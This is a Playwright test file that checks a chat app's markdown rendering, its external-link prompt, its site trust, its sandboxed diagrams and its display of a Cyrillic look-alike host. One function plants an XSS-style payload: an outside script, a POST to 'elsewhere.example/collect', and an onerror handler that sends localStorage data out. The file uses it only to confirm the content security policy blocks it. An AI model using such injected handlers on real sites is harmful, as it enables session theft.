// Chat markdown in the browser, as the stand-in's seed user signed in through the sign-in screen:
// the Editor chat's bot reply draws its heading, bold text, table, list, web link (with its
// favicon and short label), mail link and page chip formatted; tapping the web link shows the
// drawn "Open external link?" prompt, whose "Cancel" opens nothing; a long press on the formatted
// text opens the message's actions; "Always open example.com" opens the link and trusts the site,
// after which the user's link to another host of it opens without asking. The user's own message
// draws its page chip in the scheme's palette and its web link (an origin without a favicon) with
// the globe. The next reply draws task boxes, a wide table that scrolls sideways, highlighted
// code whose "Copy code" button puts the code on the clipboard, a diagram fence drawn by the
// stand-in's diagram library in its sandboxed frame of no origin in the scheme's colours, a
// mention, and a web image behind its placeholder until a tap shows the stand-in's image. A reply
// streamed with a diagram fence shows its code while it streams and its drawing once posted.
// Last, a link to a look-alike host ("exаmple.org" with a Cyrillic "а") shows that host in the
// prompt in its ASCII form, in both of its lines. Then a reply of plain paragraphs after a lone
// carriage return, a quote and a list draws every block, the quote in its box and colour without
// its marks. Nothing on the way is refused by the export's content security policy, in the page or
// its frames, nor by the diagram frames' own policy.
import { join } from 'node:path';

import { PRIVACY_POLICY_VERSION } from '@contract';
import { RESPONSE_STREAMING_STORAGE_KEY } from '@domain';
import { darkTokens, lightTokens, type MobileTokens } from '@ui-tokens';
import type { Browser, Locator, Page } from 'playwright-core';

import { PRIVACY_CONSENT_STORAGE_KEY } from '../../core/startup/privacyConsent';
import { linkLabel } from '../../features/messages/links/linkLabel';
import { diagramContentPolicy, diagramScriptUrl } from '../../features/messages/markdown/code/diagramPage';
import { SEED_EDITOR_BOT_ID, SEED_IMAGE_PATH, SEED_LINK_ORIGIN, SEED_SPACE_ID, type StandInControl } from '../../test/standIn';
import { pageShot, SCHEMES, VIEWPORTS, WAIT_MS, type Shot } from '../matrix';
import { reachableButtonTexts, signInThroughScreen } from '../pageSteps';
import { watchPolicyViolations } from '../policyViolations';

type Scheme = (typeof SCHEMES)[number];

export const MESSAGE_MARKDOWN_CHECKS = VIEWPORTS.length * SCHEMES.length;

const NOTES_LINK = `${SEED_LINK_ORIGIN}/guides/drafts/2026/second-draft/notes-for-the-whole-team/changes`;
/** The user's link: another host of the seed links' site, without a favicon. */
const STYLE_LINK = 'https://www.example.com/style';
/** "example.org" with a Cyrillic "а" in place of the Latin "a". */
const LOOK_ALIKE_HOST = 'ex\u0430mple.org';
const LOOK_ALIKE_ASCII_HOST = 'xn--exmple-4nf.org';
const LOOK_ALIKE_LINK = `https://${LOOK_ALIKE_HOST}/pay`;
/** Longer than the press that counts as a long one. */
const LONG_PRESS_MS = 800;
const SEMIBOLD = '600';

function reply(page: Page) {
  return page.locator('[data-testid="thread-message"]', { hasText: 'Second draft' }).first();
}

async function checkFormatting(page: Page, baseUrl: string, scheme: Scheme, shot: Shot): Promise<void> {
  await page.goto(`${baseUrl}/thread?botId=${SEED_EDITOR_BOT_ID}&name=Editor&spaceId=${SEED_SPACE_ID}`);
  const message = reply(page);
  await message.waitFor({ timeout: WAIT_MS });
  const heading = message.getByText('Second draft', { exact: true }).first();
  const headingSize = await heading.evaluate((element) => parseFloat(getComputedStyle(element).fontSize));
  const bold = message.getByText('second draft', { exact: true }).first();
  if ((await bold.evaluate((element) => getComputedStyle(element).fontWeight)) !== SEMIBOLD) throw new Error('the bold text is not bold');
  const bodySize = await message.getByText('A shorter intro', { exact: true }).first().evaluate((element) => parseFloat(getComputedStyle(element).fontSize));
  if (!(headingSize > bodySize)) throw new Error(`the heading (${headingSize}px) is not larger than the body (${bodySize}px)`);
  const cells = await message.getByTestId('markdown-td').allTextContents();
  if (cells.join('|') !== 'Intro|done|Budget|open') throw new Error(`the table's cells read ${cells.join(', ')}`);
  if ((await message.getByTestId('markdown-th').count()) !== 2) throw new Error('the table has no two head cells');
  if ((await message.getByTestId('markdown-list_item').count()) !== 2) throw new Error('the list has no two items');

  const web = message.getByRole('link', { name: linkLabel(NOTES_LINK, NOTES_LINK), exact: true }).first();
  await web.waitFor({ timeout: WAIT_MS });
  await web.locator('img[src^="data:image/png"]').first().waitFor({ state: 'attached', timeout: WAIT_MS });
  await checkMarkerOnLabelLine(web);
  const shown = (await web.textContent())?.replace(/[\u2060\u2068\u2069]/g, '');
  if (shown !== linkLabel(NOTES_LINK, NOTES_LINK) || !shown.endsWith('\u2026')) throw new Error(`the web link reads ${shown}`);
  const mail = message.getByRole('link', { name: 'the desk' }).first();
  if ((await mail.evaluate((element) => getComputedStyle(element).textDecorationLine)) !== 'underline') throw new Error('the mail link is not underlined');
  const chip = message.getByTestId('page-chip').first();
  await chip.getByText('Launch plan', { exact: true }).waitFor({ timeout: WAIT_MS });
  if ((await chip.getByTestId('page-icon').count()) !== 1) throw new Error('the page chip shows no page icon');
  await checkUserText(page, scheme);
  if ((await pageIconSheet(chip)) !== rgb(palette(scheme).pageIconSheet)) throw new Error(`the page icon's sheet is not the ${scheme} palette's`);
  await message.scrollIntoViewIfNeeded();
  await shot('markdown-message');
}

/** The favicon marker stands on the line where the link's label begins. */
async function checkMarkerOnLabelLine(link: Locator): Promise<void> {
  const marker = await link.getByTestId('link-favicon').first().boundingBox();
  const lineTop = await link.evaluate((element) => {
    const walker = document.createTreeWalker(element, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      const at = (node.textContent ?? '').search(/[^\s\u2060\u2068\u2069]/);
      if (at < 0) continue;
      const range = document.createRange();
      range.setStart(node, at);
      range.setEnd(node, at + 1);
      const box = range.getBoundingClientRect();
      return { top: box.top, bottom: box.bottom };
    }
    return null;
  });
  if (!marker || !lineTop) throw new Error('the web link has no marker or label');
  const middle = marker.y + marker.height / 2;
  if (middle < lineTop.top || middle > lineTop.bottom) throw new Error(`the favicon (at ${middle}px) is not on the label's first line (${lineTop.top}–${lineTop.bottom}px)`);
}

function palette(scheme: Scheme): MobileTokens {
  return scheme === 'dark' ? darkTokens : lightTokens;
}

function rgb(hex: string): string {
  const value = Number.parseInt(hex.slice(1, 7), 16);
  return `rgb(${value >> 16}, ${(value >> 8) & 255}, ${value & 255})`;
}

/** Whether a computed CSS colour is the palette's colour ("#RRGGBB" or "#RRGGBBAA"), its opacity to a hundredth. */
function sameColor(computed: string, hex: string): boolean {
  const [red, green, blue, alpha = 1] = (/\(([^)]*)\)/.exec(computed)?.[1] ?? '').split(',').map(Number);
  const value = Number.parseInt(hex.slice(1, 7), 16);
  const opacity = hex.length > 7 ? Number.parseInt(hex.slice(7, 9), 16) / 255 : 1;
  return red === value >> 16 && green === ((value >> 8) & 255) && blue === (value & 255) && Math.abs(alpha - opacity) < 0.01;
}

/** The fill of a page chip icon's sheet: its first drawn part. */
async function pageIconSheet(chip: Locator): Promise<string> {
  return chip.getByTestId('page-icon').first().evaluate((icon) => getComputedStyle(icon.firstElementChild ?? icon).backgroundColor);
}

/** The user's own message: plain text with its page chip (in the scheme's palette) and its web link with the globe and short label. */
async function checkUserText(page: Page, scheme: Scheme): Promise<void> {
  const own = page.locator('[data-testid="thread-message"]', { hasText: 'Check it against' }).first();
  const chip = own.getByTestId('page-chip').first();
  await chip.getByText('Style guide', { exact: true }).waitFor({ timeout: WAIT_MS });
  if ((await pageIconSheet(chip)) !== rgb(palette(scheme).pageIconSheet)) throw new Error(`the user's page icon is not drawn in the ${scheme} palette`);
  const web = own.getByRole('link', { name: linkLabel(STYLE_LINK, STYLE_LINK), exact: true }).first();
  await web.waitFor({ timeout: WAIT_MS });
  if ((await web.textContent())?.replace(/[\u2060\u2068\u2069]/g, '').includes('example.com/style') !== true) throw new Error('the user\'s web link shows no short label');
  if ((await web.locator('img').count()) !== 0) throw new Error('a link of an origin without a favicon shows an image');
}

/** A long press on the markdown's formatted text still opens the message's actions. */
async function checkLongPress(page: Page, shot: Shot): Promise<void> {
  const text = reply(page).getByText('A shorter intro', { exact: true }).first();
  const box = await text.boundingBox();
  if (!box) throw new Error('the list item has no box');
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
  await page.mouse.down();
  await page.waitForTimeout(LONG_PRESS_MS);
  await page.mouse.up();
  const menu = page.getByTestId('message-menu');
  await menu.getByRole('menuitem', { name: 'Reply', exact: true }).waitFor({ timeout: WAIT_MS });
  await shot('markdown-long-press');
  await page.getByTestId('message-menu-backdrop').click({ position: { x: 4, y: 4 } });
  await menu.waitFor({ state: 'detached', timeout: WAIT_MS });
}

async function checkLinkPrompt(page: Page, shot: Shot): Promise<void> {
  const opened: string[] = [];
  page.context().on('page', (popup) => opened.push(popup.url()));
  await reply(page).getByRole('link', { name: linkLabel(NOTES_LINK, NOTES_LINK), exact: true }).first().click();
  const dialog = page.getByTestId('alert-dialog').first();
  await dialog.getByText('Open external link?', { exact: true }).waitFor({ timeout: WAIT_MS });
  const buttons = await reachableButtonTexts(dialog);
  if (buttons.join('|') !== 'Cancel|Always open example.com|Open') throw new Error(`the prompt offers ${buttons.join(', ')}`);
  await dialog.getByText(NOTES_LINK, { exact: false }).first().waitFor({ timeout: WAIT_MS });
  await shot('markdown-link-prompt');
  await dialog.getByRole('button', { name: 'Cancel' }).click();
  await dialog.waitFor({ state: 'detached', timeout: WAIT_MS });
  await page.waitForTimeout(300);
  if (opened.length > 0) throw new Error(`"Cancel" opened ${opened.join(', ')}`);
}

/** A look-alike host ("exаmple.org" with a Cyrillic "а") shows in the prompt in its ASCII form, and "Cancel" closes it. */
async function checkLookAlikePrompt(page: Page, control: StandInControl, shot: Shot): Promise<void> {
  await control.pushBotMessage({ botId: SEED_EDITOR_BOT_ID }, `Pay on [the payment page](${LOOK_ALIKE_LINK}) today.`);
  const link = page.locator('[data-testid="thread-message"]', { hasText: 'Pay on' }).first().getByRole('link', { name: 'the payment page' }).first();
  await link.waitFor({ timeout: WAIT_MS });
  await link.scrollIntoViewIfNeeded();
  await link.click();
  const dialog = page.getByTestId('alert-dialog').first();
  await dialog.getByText('Open external link?', { exact: true }).waitFor({ timeout: WAIT_MS });
  await dialog.getByText(LOOK_ALIKE_ASCII_HOST, { exact: false }).first().waitFor({ timeout: WAIT_MS });
  const text = (await dialog.textContent()) ?? '';
  if (text.includes(LOOK_ALIKE_HOST)) throw new Error(`the prompt shows the look-alike host as it looks: ${text}`);
  await shot('markdown-link-prompt-look-alike');
  await dialog.getByRole('button', { name: 'Cancel' }).click();
  await dialog.waitFor({ state: 'detached', timeout: WAIT_MS });
}

/** Plain paragraphs (one ended by a lone carriage return), a quote of plain lines and a list. */
const SIMPLE_BLOCKS_REPLY = 'Review notes\r\rKeep these in mind\n\n> Keep the intro short\n> and the budget plain\n\n- Budget table\n- Venue list';
/** The quote's border and the room after it, in pixels. */
const QUOTE_INSET_PX = 13;

/** A reply of simple blocks draws every block: the quote in its box, inset past its border, in the muted colour, with no marks. */
async function checkQuote(page: Page, control: StandInControl, scheme: Scheme, shot: Shot): Promise<void> {
  await control.pushBotMessage({ botId: SEED_EDITOR_BOT_ID }, SIMPLE_BLOCKS_REPLY);
  const message = page.locator('[data-testid="thread-message"]', { hasText: 'Review notes' }).first();
  await message.waitFor({ timeout: WAIT_MS });
  const quote = message.getByTestId('markdown-blockquote').first();
  await quote.scrollIntoViewIfNeeded();
  const text = quote.getByText('Keep the intro short', { exact: false }).first();
  const [quoteBox, textBox] = [await quote.boundingBox(), await text.boundingBox()];
  if (!quoteBox || !textBox) throw new Error('the quote or its text has no box');
  if (textBox.x < quoteBox.x + QUOTE_INSET_PX - 1 || textBox.x + textBox.width > quoteBox.x + quoteBox.width + 1) throw new Error(`the quote's text (${textBox.x}–${textBox.x + textBox.width}px) is not inside its box past the border (${quoteBox.x}–${quoteBox.x + quoteBox.width}px)`);
  const color = await text.evaluate((element) => getComputedStyle(element).color);
  if (!sameColor(color, palette(scheme).mutedForeground)) throw new Error(`the quote's text is ${color}, not the ${scheme} palette's muted colour`);
  const shown = (await message.textContent()) ?? '';
  for (const block of ['Review notes', 'Keep these in mind', 'Budget table', 'Venue list']) {
    if (!shown.includes(block)) throw new Error(`the reply lost "${block}": ${shown}`);
  }
  if (shown.includes('>') || (await message.getByText('x', { exact: true }).count()) > 0) throw new Error(`the reply shows quote marks or a stray placeholder: ${shown}`);
  await shot('markdown-quote');
}

/** The export's policy is in force: a script from another host and a request to one are refused before they load or leave. */
async function checkPolicyHolds(page: Page): Promise<void> {
  const { refused, handlerRan } = await page.evaluate(
    (waitMs) =>
      new Promise<{ refused: string[]; handlerRan: boolean }>((resolve) => {
        const directives: string[] = [];
        const held = window as unknown as { injectedHandlerRan?: boolean };
        document.addEventListener('securitypolicyviolation', (event) => {
          directives.push(event.effectiveDirective);
          if (directives.length === 3) setTimeout(() => resolve({ refused: directives.sort(), handlerRan: held.injectedHandlerRan === true }), 200);
        });
        const script = document.createElement('script');
        script.src = 'https://elsewhere.example/injected.js';
        document.head.appendChild(script);
        fetch('https://elsewhere.example/collect', { method: 'POST', body: 'draft' }).catch(() => undefined);
        // Markup that found its way into the page, with a handler that would send the session out.
        const injected = document.createElement('div');
        injected.innerHTML = '<img alt="" src="data:," onerror="window.injectedHandlerRan = true; new Image().src = \'https://elsewhere.example/?\' + localStorage.length">';
        document.body.appendChild(injected);
        setTimeout(() => resolve({ refused: directives.sort(), handlerRan: held.injectedHandlerRan === true }), waitMs);
      }),
    WAIT_MS,
  );
  if (handlerRan) throw new Error("an injected markup's error handler ran");
  if (refused.join('|') !== 'connect-src|script-src-attr|script-src-elem') {
    throw new Error(`the policy refused only ${refused.join(', ') || 'nothing'} of an outside script, an outside request and an injected handler`);
  }
}

async function waitForTrust(control: StandInControl): Promise<void> {
  const until = Date.now() + WAIT_MS;
  while (!(await control.log()).some((request) => request.path === '/rpc/trustedLinkSites/trust')) {
    if (Date.now() > until) throw new Error('"Always open" never trusted the site');
    await new Promise((resolve) => setTimeout(resolve, 200));
  }
}

/** "Always open example.com" opens the link and trusts its site; then a link to another host of that site opens without asking. */
async function checkTrust(page: Page, control: StandInControl): Promise<void> {
  for (const origin of [SEED_LINK_ORIGIN, new URL(STYLE_LINK).origin]) {
    await page.context().route(`${origin}/**`, (route) => route.fulfill({ contentType: 'text/html', body: '<title>example</title>' }));
  }
  await reply(page).getByRole('link', { name: linkLabel(NOTES_LINK, NOTES_LINK), exact: true }).first().click();
  const dialog = page.getByTestId('alert-dialog').first();
  const first = page.context().waitForEvent('page', { timeout: WAIT_MS });
  await dialog.getByRole('button', { name: 'Always open example.com', exact: true }).click();
  const opened = await first;
  await opened.waitForURL(NOTES_LINK, { timeout: WAIT_MS });
  await opened.close();
  await waitForTrust(control);
  await page.waitForTimeout(500);
  const own = page.locator('[data-testid="thread-message"]', { hasText: 'Check it against' }).first();
  const second = page.context().waitForEvent('page', { timeout: WAIT_MS });
  await own.getByRole('link', { name: linkLabel(STYLE_LINK, STYLE_LINK), exact: true }).first().click();
  const next = await second;
  await next.waitForURL(STYLE_LINK, { timeout: WAIT_MS });
  await next.close();
  if ((await dialog.count()) > 0) throw new Error('a link of the trusted site still asked');
}

const SEED_CODE = [
  'export function launchDate(start: Date, weeks: number): Date {',
  '  return new Date(start.getTime() + weeks * 7 * 24 * 60 * 60 * 1000);',
  '}',
].join('\n');

/** The diagram fence of the message is drawn in its sandboxed frame, of no origin, over the server's diagram script, in the scheme's colours and in view, in place of its code. */
async function checkDiagramDrawn(message: Locator, scheme: Scheme, nodes: readonly string[]): Promise<void> {
  const card = message.getByTestId('diagram-card').first();
  await card.waitFor({ timeout: WAIT_MS });
  await card.scrollIntoViewIfNeeded();
  const frame = card.locator('iframe').first();
  // Handed its document, the frame keeps the rights it was loaded with and grants none to a later load.
  const sandbox = await frame.getAttribute('sandbox');
  if (sandbox === null || sandbox.split(/\s+/).some((right) => right !== '' && right !== 'allow-scripts')) throw new Error(`the diagram frame is sandboxed as ${String(sandbox)}`);
  const origin = await frame.contentFrame().locator('svg').first().evaluate(() => window.origin);
  if (origin !== 'null') throw new Error(`the diagram runs in the origin ${origin}`);
  const labels = frame.contentFrame().locator('svg g.node text');
  const drawn = await labels.allTextContents();
  if (drawn.join('|') !== nodes.join('|')) throw new Error(`the diagram's nodes read ${drawn.join(', ') || 'nothing'}`);
  const ink = await labels.first().evaluate((element) => getComputedStyle(element).fill);
  if (ink !== rgb(palette(scheme).foreground)) throw new Error(`the diagram's text is ${ink}, not the ${scheme} palette's foreground`);
  const [svgBox, cardBox] = [await frame.contentFrame().locator('svg').first().boundingBox(), await card.boundingBox()];
  if (!svgBox || !cardBox || svgBox.height < 20 || svgBox.y < cardBox.y || svgBox.y + svgBox.height > cardBox.y + cardBox.height + 1) throw new Error(`the drawn diagram (${JSON.stringify(svgBox)}) is not shown in its card (${JSON.stringify(cardBox)})`);
  if ((await message.getByTestId('markdown-fence').filter({ hasText: 'flowchart LR' }).count()) > 0) throw new Error("the diagram's code still shows beside its drawing");
}

/** A reply streamed with a diagram fence: its code while it streams, with no frame, and the drawing once posted. */
const STREAMED_DIAGRAM_REPLY = 'Release flow\n\n```mermaid\nflowchart LR\n  Plan --> Ship\n```';
/** The wait before each event of the streamed run: long enough to see the reply while it streams. */
const STREAM_STEP_MS = 1500;

async function checkStreamedDiagram(page: Page, control: StandInControl, scheme: Scheme): Promise<void> {
  await control.scriptRuns({ reply: STREAMED_DIAGRAM_REPLY, streaming: true, toolName: null, delayMs: STREAM_STEP_MS }, SEED_EDITOR_BOT_ID);
  await control.startRun({ botId: SEED_EDITOR_BOT_ID });
  const message = page.locator('[data-testid="thread-message"]', { hasText: 'Release flow' }).last();
  await message.getByText('Ship', { exact: false }).first().waitFor({ timeout: WAIT_MS });
  const live = await message.evaluate((element) => ({
    streaming: element.querySelector('[data-testid="markdown-cursor"]') !== null,
    frames: element.querySelectorAll('iframe').length,
  }));
  if (!live.streaming) throw new Error('the streamed reply was posted before it could be seen streaming');
  if (live.frames > 0) throw new Error('a streaming diagram fence started drawing');
  await checkDiagramDrawn(message, scheme, ['Plan', 'Ship']);
}

async function checkBlocks(page: Page, scheme: Scheme, shot: Shot): Promise<void> {
  const message = page.locator('[data-testid="thread-message"]', { hasText: 'Launch checklist' }).first();
  await message.waitFor({ timeout: WAIT_MS });
  const boxes = message.getByRole('checkbox');
  const states = await boxes.evaluateAll((elements) => elements.map((element) => `${element.getAttribute('aria-label')}:${element.getAttribute('aria-checked')}`));
  if (states.join('|') !== 'Draft the announcement:true|Book the venue:false|Confirm the budget:false') throw new Error(`the task boxes read ${states.join(', ')}`);
  if ((await message.getByText('[x]', { exact: false }).count()) > 0) throw new Error('a task item still shows its brackets');

  const table = message.getByTestId('markdown-table').getByTestId('sideways-scroll').first();
  await table.scrollIntoViewIfNeeded();
  const sizes = await table.evaluate((element) => ({ scroll: element.scrollWidth, client: element.clientWidth }));
  if (!(sizes.scroll > sizes.client)) throw new Error(`the wide table does not scroll sideways (${sizes.scroll} in ${sizes.client})`);
  await table.evaluate((element) => element.scrollBy({ left: 120 }));
  if ((await table.evaluate((element) => element.scrollLeft)) <= 0) throw new Error('the wide table did not scroll');

  const fences = message.getByTestId('markdown-fence');
  const code = fences.filter({ hasText: 'launchDate' }).first();
  const keyword = await code.getByText('export', { exact: true }).first().evaluate((element) => getComputedStyle(element).color);
  const plain = await code.getByText('launchDate', { exact: true }).first().evaluate((element) => getComputedStyle(element).color);
  if (keyword === plain) throw new Error('the code is not highlighted');
  await code.getByText('ts', { exact: true }).first().waitFor({ timeout: WAIT_MS });
  await checkDiagramDrawn(message, scheme, ['Draft', 'Review', 'Launch']);
  await message.getByTestId('diagram-card').first().scrollIntoViewIfNeeded();
  await shot('markdown-diagram');
  const mention = message.getByTestId('markdown-mention').first();
  if ((await mention.textContent()) !== 'Writer') throw new Error(`the mention reads ${await mention.textContent()}`);

  const placeholder = message.getByTestId('image-placeholder').first();
  await placeholder.scrollIntoViewIfNeeded();
  const placeholderLabel = await placeholder.getAttribute('aria-label');
  if (!/^Sign-ups, 127\.0\.0\.1:\d+$/.test(placeholderLabel ?? '')) throw new Error(`the image placeholder reads ${placeholderLabel}`);
  if ((await message.locator(`img[src$="${SEED_IMAGE_PATH}"]`).count()) > 0) throw new Error('the web image loaded before a tap');
  await shot('markdown-blocks');

  const copy = code.getByRole('button', { name: 'Copy code' }).first();
  await copy.scrollIntoViewIfNeeded();
  const copyBox = await copy.boundingBox();
  const width = page.viewportSize()?.width ?? 0;
  if (!copyBox || copyBox.x + copyBox.width > width) throw new Error('the copy button is not beside the code in view');
  const codeScroll = code.getByTestId('sideways-scroll').first();
  const codeSizes = await codeScroll.evaluate((element) => ({ scroll: element.scrollWidth, client: element.clientWidth }));
  if (width < 500 && !(codeSizes.scroll > codeSizes.client)) throw new Error('the long code line does not scroll sideways on a phone');
  await copy.click();
  await code.getByRole('button', { name: 'Copied' }).first().waitFor({ timeout: WAIT_MS });
  const copied = await page.evaluate(() => navigator.clipboard.readText());
  if (copied !== SEED_CODE) throw new Error(`the clipboard holds ${JSON.stringify(copied)}`);
  await shot('markdown-code-copied');

  await placeholder.click();
  const image = message.locator(`img[src$="${SEED_IMAGE_PATH}"]`).first();
  await image.waitFor({ state: 'attached', timeout: WAIT_MS });
  await page.waitForFunction((element) => (element as HTMLImageElement).complete && (element as HTMLImageElement).naturalWidth === 320, await image.elementHandle(), { timeout: WAIT_MS });
  if ((await message.getByTestId('image-placeholder').count()) > 0) throw new Error('the placeholder stayed after the tap');
  await image.scrollIntoViewIfNeeded();
  await page.waitForTimeout(200);
  await shot('markdown-image-loaded');
}

export async function checkMessageMarkdown(browser: Browser, baseUrl: string, apiBase: string, control: StandInControl, artifacts: string): Promise<string[]> {
  const failures: string[] = [];
  for (const viewport of VIEWPORTS) {
    for (const scheme of SCHEMES) {
      await control.reset();
      const size = `${viewport.width}x${viewport.height}`;
      const label = `a bot's markdown draws formatted, its web link asks before opening, "Always open" trusts its site, its blocks draw and copy (${size} ${scheme})`;
      const context = await browser.newContext({ viewport: { width: viewport.width, height: viewport.height }, colorScheme: scheme });
      await context.grantPermissions(['clipboard-read', 'clipboard-write'], { origin: baseUrl });
      const consent = JSON.stringify({ version: PRIVACY_POLICY_VERSION, acceptedAt: new Date().toISOString(), crossBorder: true });
      await context.addInitScript(
        ([key, value, streamingKey]) => {
          // The diagram frames are sandboxed and hold no app storage. Replies stream, so that a
          // streaming one can be seen.
          if (window.top !== window) return;
          window.localStorage.setItem(key, value);
          window.localStorage.setItem(streamingKey, 'on');
        },
        [PRIVACY_CONSENT_STORAGE_KEY, consent, RESPONSE_STREAMING_STORAGE_KEY] as const,
      );
      try {
        const page = await context.newPage();
        const pageErrors: string[] = [];
        page.on('pageerror', (error) => pageErrors.push(error.message));
        const shot = pageShot(page, artifacts, scheme, size);
        await page.goto(`${baseUrl}/sign-in?mode=in`);
        const violations = await watchPolicyViolations(page, [diagramContentPolicy(diagramScriptUrl(apiBase))]);
        await signInThroughScreen(page, baseUrl);
        await checkFormatting(page, baseUrl, scheme, shot);
        await checkLinkPrompt(page, shot);
        await checkLongPress(page, shot);
        await checkTrust(page, control);
        await checkBlocks(page, scheme, shot);
        await checkStreamedDiagram(page, control, scheme);
        await checkLookAlikePrompt(page, control, shot);
        await checkQuote(page, control, scheme, shot);
        if (violations().length > 0) throw new Error(`the page's content security policy refused: ${violations().join('; ')}`);
        await checkPolicyHolds(page);
        if (pageErrors.length > 0) throw new Error(`page errors: ${pageErrors.join('; ')}`);
        console.log(`ok: ${label}`);
      } catch (error) {
        const pages = context.pages();
        if (pages[0]) await pages[0].screenshot({ path: join(artifacts, `markdown-failure-${scheme}-${size}.png`) }).catch(() => undefined);
        const reason = error instanceof Error ? error.message : String(error);
        failures.push(`${label}: ${reason}`);
        console.log(`FAILED: ${label}: ${reason}`);
      } finally {
        await context.close();
      }
    }
  }
  return failures;
}
